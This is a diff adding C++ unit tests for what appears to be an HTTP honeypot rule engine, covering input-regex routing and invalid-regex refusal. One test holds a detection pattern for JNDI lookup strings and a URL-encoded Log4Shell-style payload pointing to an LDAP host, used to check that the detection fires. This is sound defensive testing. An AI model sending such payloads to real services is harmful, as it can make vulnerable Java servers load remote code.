@@ -471,6 +471,18 @@ TEST(Apply, MatchConditions) {
   EXPECT_EQ(RouteOf(MustApply({"GET", "/", {{"user-agent", "curl/8.0"}}, ""}, pack)), "h");
   EXPECT_EQ(RouteOf(MustApply({"PUT", "/", {}, "a secret"}, pack)), "b");
   EXPECT_EQ(RouteOf(MustApply({"PUT", "/", {}, "nothing"}, pack)), "rest");
+  // Input expressions of a pack's own beside the built-in pack's, one of them the same as a
+  // built-in one.
+  const std::string inputs =
+      "version: 1\nroutes:\n"
+      "- {id: t, device: D, match: {inputRegex: 'token=\\d+'}, response: {body: t}}\n"
+      "- {id: j, device: D, match: {inputRegex: '(?i)\\$\\{jndi:(?:ldap|ldaps|rmi|dns)://'}, response: {body: j}}\n"
+      "- {id: rest, device: D, response: {body: rest}}\n";
+  EXPECT_EQ(RouteOf(MustApply({"GET", "/?token=12", {}, ""}, inputs)), "t");
+  const Answer jndi = MustApply({"GET", "/?q=%24%7Bjndi:ldap://203.0.113.9/a}", {}, ""}, inputs);
+  EXPECT_EQ(RouteOf(jndi), "j");
+  EXPECT_EQ(jndi.event.summary, "Sent a JNDI lookup injection value");
+  EXPECT_EQ(RouteOf(MustApply({"GET", "/?token=x", {}, ""}, inputs)), "rest");
 }
 
 TEST(Apply, Refusals) {
@@ -496,6 +508,11 @@ TEST(Apply, ExpressionsCompileWhenARequestNeedsThem) {
     const Request r{"GET", "/other", {}, ""};
     EXPECT_EQ(Apply(pack, r, BaseEvent(r), FakeDevice{}).error(), "HTTP rule configuration is invalid") << pass;
   }
+  // Every request asks the input expressions (the built-in detections do), so a broken one of a
+  // pack's own refuses every request.
+  const std::string input = "version: 1\nroutes:\n- {id: broken, device: D, match: {inputRegex: '('}, response: {body: b}}\n";
+  const Request r{"GET", "/", {}, ""};
+  EXPECT_EQ(Apply(input, r, BaseEvent(r), FakeDevice{}).error(), "HTTP rule configuration is invalid");
 }
 
 TEST(Apply, LongEvidenceIsCut) {
